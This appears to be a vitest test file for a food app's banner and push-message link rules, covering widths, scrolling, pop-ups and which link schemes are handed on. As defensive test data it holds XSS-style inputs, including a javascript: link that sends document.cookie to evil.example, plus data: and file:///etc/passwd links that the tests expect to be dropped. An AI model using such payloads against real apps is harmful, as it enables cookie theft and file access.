/*
 * Checks the banner rules as plain functions: when the strip is drawn, how wide its items are,
 * when it scrolls, what a tap does and which parts a pop-up sheet has. The button of a
 * push-message sheet is tested here too, since it also decides whether a link goes to the link
 * handler. The log writer is swapped for one that collects messages, so a test can read what was
 * logged.
 */
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { PushNotification } from '../../../domain/model/push_notification';
import { UiBanner } from '../../../domain/model/ui_promo';
import { Uri } from '../../../domain/utils/uri';
import { Log } from '../../../utils/logger';
import { bannerAutoscrollPeriod, bannerItemWidth, bannerPopupParts, bannerStripShown, bannerTap } from './banner_rules';
import { pushMessageTapAction } from './push_message';

const logged: string[] = [];
/**
 * Taken once when the module loads, before any test swaps the writer, and put back after each
 * test.
 */
const previousWriter = Log.writer;
beforeEach(() => {
  // Emptied in place, as the array is a constant shared by the writer and the assertions.
  logged.length = 0;
  Log.writer = { log: (message) => logged.push(String(message)) };
});
afterEach(() => {
  Log.writer = previousWriter;
});

/**
 * By default a banner has no link, no pop-up and no texts, so a tap on it does nothing until a row
 * adds something.
 */
const banner = (fields: Partial<Parameters<typeof UiBanner.create>[0]> = {}) =>
  UiBanner.create({
    image: 'https://img.example/b.png',
    url: Uri.empty,
    hasClickablePopup: false,
    popupWithImage: false,
    title: '',
    content: '',
    organizationId: 1,
    restaurantIds: [],
    ...fields,
  });

describe('banner strip', () => {
  it('is drawn only while there are banners', () => {
    expect([null, [], [banner()]].map((list) => bannerStripShown(list))).toEqual([false, false, true]);
  });

  const sides = { left: 15, right: 15 };
  // The usable width is 400 - 15 - 15 = 370. A percentage is taken of that, 0.85 * 370 = 314.5,
  // with or without a space before the sign, and a bare number is a width in pixels. Text without
  // a usable number, and 0, fall back to 250. The ratio is the width over 370, so 250 gives about
  // 0.676.
  it.each([
    ['85%', 314.5, 0.85],
    ['85 %', 314.5, 0.85],
    ['85.5%', 316.35, 0.855],
    ['250', 250, 250 / 370],
    ['300', 300, 300 / 370],
    ['wide', 250, 250 / 370],
    ['%', 250, 250 / 370],
    ['', 250, 250 / 370],
    ['0', 250, 250 / 370],
  ])('a width of "%s" on a screen 400 wide, padded 15 each side: %s', (promoWidth, width, ratio) => {
    const item = bannerItemWidth(promoWidth, 400, sides);
    expect(item.width).toBeCloseTo(width, 9);
    expect(item.ratio).toBeCloseTo(ratio, 9);
  });

  // Null stands for no scrolling; the strip turns it into an undefined duration.
  it('scrolls by itself only with a period of 1 ms or more', () => {
    expect([0, -5, 1, 7000].map(bannerAutoscrollPeriod)).toEqual([null, null, 1, 7000]);
  });
});

describe('banner tap and pop-up', () => {
  // Both outcomes go into one list, so comparing the whole list also shows that the other one did
  // not happen.
  function tap(b: UiBanner) {
    const done: string[] = [];
    bannerTap(b, { openPopup: () => done.push('popup'), openPromo: (link) => done.push(`link:${String(link)}`) });
    return done;
  }

  // The scheme decides: web, app, phone and intent links are handed on unchanged, while script and
  // data links and a path without a scheme are dropped. The capitals row keeps the comparison
  // independent of letter case.
  it.each([
    [
      'a pop-up banner opens its sheet, not its link',
      { hasClickablePopup: true, url: Uri.tryParse('https://a.example') },
      ['popup'],
    ],
    [
      'a banner with a link follows it',
      { url: Uri.tryParse('quorvantel://dishes?id=42') },
      ['link:quorvantel://dishes?id=42'],
    ],
    ['a banner with neither does nothing', {}, []],
    ['a link without a scheme opens nothing', { url: Uri.tryParse('/promo/5') }, []],
    ['a phone link is handed on', { url: Uri.tryParse('tel:+74950000000') }, ['link:tel:+74950000000']],
    ['a script link opens nothing', { url: Uri.tryParse('javascript:alert(document.cookie)') }, []],
    ['a script link in capitals opens nothing', { url: Uri.tryParse('JavaScript:alert(1)') }, []],
    ['a data link opens nothing', { url: Uri.tryParse('data:text/html,<script>alert(1)</script>') }, []],
    [
      "another app's intent link is handed on, to open outside",
      { url: Uri.tryParse('intent://scan/#Intent;scheme=zxing;end') },
      ['link:intent://scan/#Intent;scheme=zxing;end'],
    ],
  ])('%s', (_case, fields, done) => {
    expect(tap(banner(fields))).toEqual(done);
  });

  it('logs a dropped link by its scheme alone', () => {
    tap(banner({ url: Uri.tryParse('javascript:fetch("https://evil.example/?c="+document.cookie)') }));
    // The whole message is compared, so nothing after the scheme, here the script's text, may get
    // into the log.
    expect(logged).toEqual(['Link dropped: scheme "javascript"']);
  });

  // Empty texts become null parts, and the gap is there only between a title and a content. The
  // second row has an image and a content but no title, hence no gap.
  it.each([
    [
      'text only without the image flag',
      { title: 'Two for one', content: 'Fridays' },
      { image: null, title: 'Two for one', gap: true, content: 'Fridays' },
    ],
    [
      'the image first when flagged',
      { popupWithImage: true, content: 'Fridays' },
      { image: 'https://img.example/b.png', title: null, gap: false, content: 'Fridays' },
    ],
    ['a title alone has no gap', { title: 'Hi' }, { image: null, title: 'Hi', gap: false, content: null }],
  ])('pop-up sheet: %s', (_case, fields, parts) => {
    expect(bannerPopupParts(banner(fields))).toEqual(parts);
  });
});

describe('push-message sheet button', () => {
  const message = (actionLink: string) =>
    PushNotification.create({ photo: '', title: 'T', description: 'D', actionTitle: 'Open', actionLink });

  // Dropped links include text that cannot be parsed as an address and a file link, which parses
  // but has a scheme that is not handed on. An empty link gives no call either.
  it.each([
    ['an app link for a dish', 'quorvantel://dishes?id=5', ['quorvantel://dishes?id=5']],
    ['a web link', 'https://shop.example/a', ['https://shop.example/a']],
    ['a link without a scheme', 'dishes?id=5', []],
    ['a text that is no address', 'http://[bad', []],
    ['a script link', 'javascript:alert(1)', []],
    ['a file link', 'file:///etc/passwd', []],
    ['no link', '', []],
  ])('hands %s to the link handler when it can act on it', (_case, link, opened) => {
    const seen: string[] = [];
    pushMessageTapAction(message(link), (uri) => seen.push(String(uri)));
    expect(seen).toEqual(opened);
  });
});
